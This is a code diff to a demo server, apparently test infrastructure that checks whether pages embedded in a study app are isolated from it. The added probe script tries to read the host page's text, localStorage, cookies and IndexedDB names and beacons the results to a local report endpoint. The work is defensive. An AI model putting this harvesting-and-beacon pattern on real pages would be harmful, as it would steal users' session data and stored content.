@@ -25,6 +25,41 @@ function materialPage(title: string, id: string, step: number): string {
   );
 }
 
+/** A material page of this server whose script reaches for the app around it; listed nowhere. */
+export const PROBE_MATERIAL_PAGES = `${MATERIAL_PAGES}/probe`;
+/** A page with a script, for a frame embedded in an article. */
+export const PROBE_EMBEDDED_PAGE = `${MATERIAL_PAGES}/probe-embedded`;
+/** Where the probes' scripts tell what they found (logged as a request, answered 404). */
+export const PROBE_REPORT = '/cms/probe-report';
+
+// Each reach is written name=what it read, or name:the error that stopped it.
+const PROBE_SCRIPT = `
+var found = [];
+function reach(name, read) {
+  try { found.push(name + '=' + String(read()).slice(0, 300)); } catch (e) { found.push(name + ':' + e.name); }
+}
+reach('document', function () { return parent.document.body.innerText; });
+reach('storage', function () { return JSON.stringify(parent.localStorage); });
+reach('ownStorage', function () { return JSON.stringify(localStorage); });
+reach('cookie', function () { return document.cookie; });
+Promise.resolve()
+  .then(function () { return indexedDB.databases(); })
+  .then(function (d) { found.push('databases=' + JSON.stringify(d)); }, function (e) { found.push('databases:' + e.name); })
+  .then(function () {
+    new Image().src = '${PROBE_REPORT}?' + encodeURIComponent(found.join('|'));
+    document.getElementById('ran').textContent = '探测脚本运行了';
+  });
+`;
+
+function probePage(step: number): string {
+  const next = step < 3 ? `<a href="${step + 1}">下一页：第${step + 1}部分</a>` : '';
+  return (
+    '<!DOCTYPE html><html><head><meta charset="utf-8"><title>探测资料</title></head><body>' +
+    `<h3>探测资料</h3><p>第${step}部分</p><p id="ran"></p>${next}` +
+    `<script src="${PROBE_MATERIAL_PAGES}.js"></script></body></html>`
+  );
+}
+
 // Study materials (web pages of this server), cadre publicity with who read what, and the special
 // topics with their sub-columns and click counts.
 export function registerTopicRoutes(app: FastifyInstance, state: DemoState): void {
@@ -55,6 +90,20 @@ export function registerTopicRoutes(app: FastifyInstance, state: DemoState): voi
     if (!m || step < 1 || step > 3) return reply.code(404).type('text/plain').send('not found');
     return reply.type('text/html; charset=utf-8').send(materialPage(m.materialsTitle, m.id, step));
   });
+
+  app.get<{ Params: { step: string } }>(`${PROBE_MATERIAL_PAGES}/:step`, async (req, reply) => {
+    const step = int(req.params.step, 0);
+    if (step < 1 || step > 3) return reply.code(404).type('text/plain').send('not found');
+    return reply.type('text/html; charset=utf-8').send(probePage(step));
+  });
+  app.get(`${PROBE_MATERIAL_PAGES}.js`, async (_req, reply) =>
+    reply.type('text/javascript').send(PROBE_SCRIPT),
+  );
+  app.get(PROBE_EMBEDDED_PAGE, async (_req, reply) =>
+    reply
+      .type('text/html; charset=utf-8')
+      .send(`<p>嵌入的页面</p><script>new Image().src = '${PROBE_REPORT}?embedded-script-ran';</script>`),
+  );
 
   const cadreIds = () => new Set(t().cadreColumns.map((c) => c.categoryId));
   const isCadre = (a: DemoArticle) => cadreIds().has(a.categoryId);
